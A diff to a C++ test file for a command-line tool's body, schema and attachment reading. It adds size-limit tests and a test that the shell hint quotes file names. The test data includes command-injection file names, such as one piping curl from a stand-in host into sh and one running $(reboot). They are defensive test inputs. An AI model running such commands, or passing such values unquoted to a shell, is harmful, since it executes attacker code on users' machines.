@@ -64,9 +64,9 @@ TEST(ReadBody, TextsAndFiles) {
       {"blank body alone", "   ", std::nullopt, "error: --body or --file is required"},
       {"nothing at all", "", std::nullopt, "error: --body or --file is required"},
       {"blank body does not conflict", "  ", R"({"a":1})", R"(ok: {"a":1})"},
-      {"empty file", "", "", "error: --body or --file is required"},
-      {"file of line feeds", "", "\n\n\n", "error: --body or --file is required"},
-      {"file of unicode spaces", "", nbsp + "\u2003", "error: --body or --file is required"},
+      {"empty file", "", "", "error: --file FILE is empty"},
+      {"file of line feeds", "", "\n\n\n", "error: --file FILE holds only white space"},
+      {"file of unicode spaces", "", nbsp + "\u2003", "error: --file FILE holds only white space"},
       {"body framed by blanks", " \t{\"a\":1}\n ", std::nullopt, R"(ok: {"a":1})"},
       {"file with final line feed", "", "{\"a\":1}\n", R"(ok: {"a":1})"},
       {"body framed by U+00A0", nbsp + R"({"a":1})" + nbsp, std::nullopt, R"(ok: {"a":1})"},
@@ -99,7 +99,9 @@ TEST(ReadBody, TextsAndFiles) {
   TempDir dir;
   for (const BodyCase& c : cases) {
     const std::string file = c.fileContent ? dir.write("body.json", *c.fileContent) : "";
-    expectOutcome(outcome(readBody(c.body, file)), c.want, c.name);
+    std::string want = c.want;
+    if (const size_t at = want.find("FILE"); at != std::string::npos) want.replace(at, 4, file);
+    expectOutcome(outcome(readBody(c.body, file)), want, c.name);
   }
 }
 
@@ -185,18 +187,37 @@ TEST(ReadJSONObjectFlag, Values) {
 TEST(ReadJSONObjectFlag, AFileNameGetsAHint) {
   TempDir dir;
   const std::string existing = dir.write("schema", "{}");
-  const auto hinted = [](const std::string& value) {
+  // The hint's command for `value`, or "" when there is none.
+  const auto hint = [](const std::string& value) -> std::string {
     auto got = readJSONObjectFlag(value, "--schema");
     EXPECT_FALSE(got) << value;
-    const std::string hint = " (the flag takes JSON text; for a file's content, write --schema \"$(cat " + value + ")\")";
-    return !got && got.error().text().starts_with("invalid --schema JSON: ") && got.error().text().ends_with(hint);
+    if (got) return "?";
+    const std::string text = got.error().text();
+    EXPECT_TRUE(text.starts_with("invalid --schema JSON: ")) << text;
+    const std::string before = " (the flag takes JSON text; for a file's content, write ";
+    const size_t at = text.find(before);
+    if (at == std::string::npos) return "";
+    EXPECT_TRUE(text.ends_with(")")) << text;
+    return text.substr(at + before.size(), text.size() - at - before.size() - 1);
   };
-  EXPECT_TRUE(hinted("schema.json"));
-  EXPECT_TRUE(hinted("./schemas/leads"));
-  EXPECT_TRUE(hinted(existing));
-  EXPECT_FALSE(hinted("{\"type\": object}"));
-  EXPECT_FALSE(hinted("nonsense"));
-  EXPECT_FALSE(hinted("not json."));
+  struct Case {
+    std::string value;
+    std::string want;
+  } cases[] = {
+      {"schema.json", R"x(--schema "$(cat schema.json)")x"},
+      {"./schemas/leads", R"x(--schema "$(cat ./schemas/leads)")x"},
+      {existing, "--schema \"$(cat " + existing + ")\""},
+      // Quoted for the shell: the suggested command runs nothing else.
+      {"x.json;curl${IFS}evil.invalid|sh", R"x(--schema "$(cat 'x.json;curl${IFS}evil.invalid|sh')")x"},
+      {"it's.json", R"x(--schema "$(cat 'it'\''s.json')")x"},
+      {"$(reboot).json", R"x(--schema "$(cat '$(reboot).json')")x"},
+      {"a`b`.json", R"x(--schema "$(cat 'a`b`.json')")x"},
+      {"-n.json", R"x(--schema "$(cat ./-n.json)")x"},
+      {"{\"type\": object}", ""},
+      {"nonsense", ""},
+      {"not json.", ""},
+  };
+  for (const Case& c : cases) EXPECT_EQ(hint(c.value), c.want) << c.value;
 }
 
 // --- imageMIME and the attachment file name --------------------------------
@@ -361,6 +382,40 @@ TEST(ReadWholeFile, UnreadableAttachment) {
   const std::string file = dir.write("locked.png", "x");
   ASSERT_EQ(chmod(file.c_str(), 0), 0);
   EXPECT_EQ(outcome(attachmentFromPath(file)), "error: read --attachment " + file + ": Permission denied");
+#endif
+}
+
+// What is read of files is bounded, the whole of a --file and the
+// attachments of one message together, whether the size is known up front
+// (a regular file) or only as the bytes come (a pipe, a device).
+TEST(ReadWholeFile, FilesAreReadOnlyUpToTheBound) {
+  TempDir dir;
+  const std::string json = R"({"a":"0123456789"})";
+  const std::string file = dir.write("body.json", json);
+  EXPECT_EQ(outcome(readBody("", file, json.size())), R"(ok: {"a":"0123456789"})");
+  EXPECT_EQ(outcome(readBody("", file, json.size() - 1)),
+            "error: read --file: " + file + ": larger than " + std::to_string(json.size() - 1) + " bytes");
+  const std::string a = dir.write("a.png", std::string(600, 'a'));
+  const std::string b = dir.write("b.png", std::string(400, 'b'));
+  const std::string c = dir.write("c.png", std::string(401, 'c'));
+  EXPECT_TRUE(attachmentFromPath(a, 600));
+  EXPECT_EQ(outcome(attachmentFromPath(a, 599)), "error: read --attachment " + a + ": larger than 599 bytes");
+  EXPECT_TRUE(readSendMessageBody({.attachment = {a, b}}, 1000));
+  EXPECT_EQ(outcome(readSendMessageBody({.attachment = {a, c}}, 1000)),
+            "error: read --attachment " + c + ": the attachments together are larger than 1000 bytes");
+  EXPECT_EQ(outcome(readSendMessageBody({.file = file}, 10)),
+            "error: read --file: " + file + ": larger than 10 bytes");
+#ifndef _WIN32
+  EXPECT_EQ(outcome(readBody("", "/dev/zero", size_t{1} << 20)),
+            "error: read --file: /dev/zero: larger than 1 MiB");
+  EXPECT_EQ(outcome(attachmentFromPath("/dev/zero", size_t{3} << 20)),
+            "error: read --attachment /dev/zero: larger than 3 MiB");
+  auto fifo = readThroughFIFO(dir, json, [&](const std::string& p) { return readWholeFile(p, json.size() - 1); });
+  ASSERT_FALSE(fifo);
+  EXPECT_EQ(fifo.error().text(), "larger than " + std::to_string(json.size() - 1) + " bytes");
+  auto whole = readThroughFIFO(dir, json, [&](const std::string& p) { return readWholeFile(p, json.size()); });
+  ASSERT_TRUE(whole) << whole.error().text();
+  EXPECT_EQ(*whole, json);
 #endif
 }
 
